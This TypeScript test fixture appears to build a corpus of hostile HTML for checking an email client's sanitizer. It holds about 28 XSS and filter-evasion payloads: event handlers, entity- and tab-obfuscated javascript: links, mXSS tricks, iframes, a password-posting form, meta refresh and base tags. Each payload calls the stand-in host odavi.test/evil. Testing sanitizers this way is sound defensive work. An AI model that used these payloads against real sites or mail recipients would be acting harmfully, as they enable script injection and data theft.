// Filter-evasion kinds an outside mail may carry. Every payload that would
// run, submit, frame or navigate reports to /evil/<kind>; only the plain
// https picture under /ok/ is a request the mail view may make.

const evil = (kind: string) => `fetch('https://odavi.test/evil/${kind}')`;

/**
 * Pairs of a kind and its markup. The path under /evil/ mostly repeats the kind, so a logged hit
 * names its entry, with exceptions: `video-source` reports to /evil/video and the `body-onload`
 * entry, a mouseover, to /evil/mouseover. The odd spellings must not be tidied: `&#106;&#97;` is
 * read as "ja", and the tab in `jav&#x09;ascript:` is dropped when the address is parsed, so both
 * become javascript links. The last two entries are the harmless counterpart; the 1600 px block
 * pushes the `#sec` heading down, so that the jump has to scroll.
 */
export const HOSTILE_CORPUS: Array<[kind: string, html: string]> = [
  ['script', `<script>${evil('script')}</script>`],
  ['script-src', `<script src="https://odavi.test/evil/script-src"></script>`],
  ['img-onerror', `<img src="x" onerror="${evil('img-onerror')}">`],
  ['body-onload', `<div onmouseover="${evil('mouseover')}">Vidd fölém az egeret</div>`],
  ['details-ontoggle', `<details open ontoggle="${evil('ontoggle')}"><summary>Részletek</summary>x</details>`],
  ['video-source', `<video><source onerror="${evil('video')}"></video>`],
  ['svg-onload', `<svg onload="${evil('svg-onload')}" width="10" height="10"></svg>`],
  ['svg-script', `<svg><script>${evil('svg-script')}</script></svg>`],
  ['svg-animate', `<svg><animate onbegin="${evil('svg-animate')}" attributeName="x" dur="1s"/></svg>`],
  ['svg-xlink', `<svg width="200" height="30"><a xlink:href="javascript:${evil('svg-xlink')}"><text x="0" y="20">SVG hivatkozás</text></a></svg>`],
  ['mathml-mxss', `<math><mtext><table><mglyph><style><img src=x onerror="${evil('mathml')}"></style></mglyph></table></mtext></math>`],
  ['noscript-mxss', `<noscript><p title="</noscript><img src=x onerror=${evil('noscript')}>"></p></noscript>`],
  ['js-link', `<p><a href="javascript:${evil('js-link')}">JS hivatkozás</a></p>`],
  ['entity-link', `<p><a href="&#106;&#97;vascript:${evil('entity-link')}">Entitásos hivatkozás</a></p>`],
  ['tab-link', `<p><a href="jav&#x09;ascript:${evil('tab-link')}">Tabos hivatkozás</a></p>`],
  ['data-link', `<p><a href="data:text/html,&lt;script&gt;${evil('data-link')}&lt;/script&gt;">Data hivatkozás</a></p>`],
  ['iframe', `<iframe src="https://odavi.test/evil/iframe"></iframe>`],
  ['iframe-srcdoc', `<iframe srcdoc="<script>${evil('srcdoc')}</script>"></iframe>`],
  ['object', `<object data="https://odavi.test/evil/object"></object>`],
  ['embed', `<embed src="https://odavi.test/evil/embed">`],
  ['form', `<form action="https://odavi.test/evil/form" method="post"><input name="jelszo" value="titok"><button type="submit">Űrlap küldése</button></form>`],
  ['formaction', `<button formaction="https://odavi.test/evil/formaction">Gomb</button>`],
  ['meta-refresh', `<meta http-equiv="refresh" content="0;url=https://odavi.test/evil/refresh">`],
  ['base', `<base href="https://odavi.test/evil/base/">`],
  ['link-css', `<link rel="stylesheet" href="https://odavi.test/evil/css">`],
  ['css-import', `<style>@import url("https://odavi.test/evil/import");</style>`],
  ['ok-image', `<img src="https://odavi.test/ok/pixel.png" alt="Megengedett kép">`],
  ['ok-link', `<p><a href="https://example.org/adatvedelem">Adatvédelmi tájékoztató</a> · <a href="#sec">Ugrás a részletekhez</a></p><div style="height:1600px">&nbsp;</div><h2 id="sec">Részletek</h2>`],
];

/**
 * Joins the corpus into one complete document: three kinds go into the head, the others into the
 * body in corpus order. The list of head kinds stands here twice and both copies have to change
 * together, or an entry lands in both places or in neither. With `base` in the head, relative
 * addresses such as the `x` of `img-onerror` resolve under /evil/base/ if that tag is kept.
 */
export const HOSTILE_DOCUMENT = `<html><head>${HOSTILE_CORPUS.filter(([kind]) => ['meta-refresh', 'base', 'link-css'].includes(kind))
  .map(([, html]) => html)
  .join('\n')}</head><body onload="${evil('body-onload')}">\n${HOSTILE_CORPUS.filter(([kind]) => !['meta-refresh', 'base', 'link-css'].includes(kind))
  .map(([, html]) => html)
  .join('\n')}\n</body></html>`;
